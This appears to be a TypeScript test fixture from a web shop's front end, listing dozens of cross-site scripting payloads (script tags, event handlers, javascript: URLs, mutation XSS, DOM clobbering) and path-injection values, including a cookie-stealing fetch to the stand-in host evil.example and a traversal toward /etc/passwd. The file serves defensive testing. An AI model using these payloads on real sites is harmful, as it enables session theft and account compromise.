// Hostile texts for every place the shop's answers reach the screen. A payload that runs sets
// window.__pwned, opens a dialog or loads something from EVIL_ORIGIN; none of that may happen.

/** A host that must never be asked for anything. */
export const EVIL_ORIGIN = 'https://evil.example';

const RUN = 'window.__pwned=1';

/** Markup and script in every form we know to slip past sanitisers, browsers or React. */
export const XSS_PAYLOADS: readonly string[] = [
  // Script elements, plain and disguised.
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${EVIL_ORIGIN}/x.js></SCRIPT>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<svg><script>${RUN}</script></svg>`,
  `<math><mi><script>${RUN}</script></mi></math>`,
  `"><script>${RUN}</script>`,
  `'><script>alert(document.domain)</script>`,
  `</textarea></title></style><script>${RUN}</script>`,
  `<!--<img src="--><img src=x onerror="${RUN}">`,
  // Event handlers.
  `<img src=x onerror="${RUN}">`,
  `<img src=x onerror=alert(1)//`,
  `<svg onload="${RUN}">`,
  `<svg><animate onbegin="${RUN}" attributeName=x dur=1s>`,
  `<body onload="${RUN}">`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"><option>x</option></select>`,
  `<details open ontoggle="${RUN}">x</details>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}">`,
  `<marquee onstart="${RUN}">x</marquee>`,
  `<div onmouseover="${RUN}" onclick="${RUN}">point here</div>`,
  `<img src=x onerror="eval(atob('d2luZG93Ll9fcHduZWQ9MQ=='))">`,
  `<img src="x" onerror="&#119;indow.__pwned=1">`,
  // URLs that run script.
  `<a href="javascript:${RUN}">link</a>`,
  `<a href="JaVaScRiPt:${RUN}">link</a>`,
  `<a href="&#106;avascript:${RUN}">link</a>`,
  `<a href="java&#x09;script:${RUN}">link</a>`,
  `<a href=" javascript:${RUN}">link</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">link</a>`,
  `<a href="vbscript:msgbox(1)">link</a>`,
  `<svg><a xlink:href="javascript:${RUN}"><text y="20">link</text></a></svg>`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<form action="javascript:${RUN}"><button>send</button></form>`,
  `<button formaction="javascript:${RUN}">send</button>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<table background="javascript:${RUN}"><tr><td>x</td></tr></table>`,
  // Mutation XSS: markup that changes meaning when parsed again.
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<template><img src=x onerror="${RUN}"></template>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  // Loads from another host, which would leak the customer's visit.
  `<img src="${EVIL_ORIGIN}/pixel.png">`,
  `<img srcset="${EVIL_ORIGIN}/a.png 1x, ${EVIL_ORIGIN}/b.png 2x">`,
  `<style>@import '${EVIL_ORIGIN}/x.css';</style>`,
  `<link rel="stylesheet" href="${EVIL_ORIGIN}/x.css">`,
  `<div style="background:url(${EVIL_ORIGIN}/bg.png)">styled</div>`,
  `<base href="${EVIL_ORIGIN}/">`,
  `<video poster="${EVIL_ORIGIN}/poster.png"></video>`,
  `<img src=x onerror="fetch('${EVIL_ORIGIN}/?c='+document.cookie)">`,
  // DOM clobbering of names the app or the browser looks up.
  `<img name="getElementById"><form id="Values"><input name="siteBaseUrl"></form>`,
  `<a id="__pwned" href="${EVIL_ORIGIN}/">clobbered</a>`,
  // Texts that must stay text.
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `%3Cscript%3E${RUN}%3C%2Fscript%3E`,
  `javascript:${RUN}`,
  `\u202e<b>right to left</b>\u0000<i>after a NUL</i>`,
];

/**
 * Picture paths for the fields the app appends to the shop's address: they must still point
 * at the shop.
 */
export const PATH_PAYLOADS: readonly string[] = [
  `//evil.example/logo.png`,
  `${EVIL_ORIGIN}/logo.png`,
  `/\\evil.example/logo.png`,
  `javascript:${RUN}//.png`,
  `@evil.example/logo.png`,
  `../../../etc/passwd.png`,
  `"><img src=x onerror="${RUN}">.png`,
];
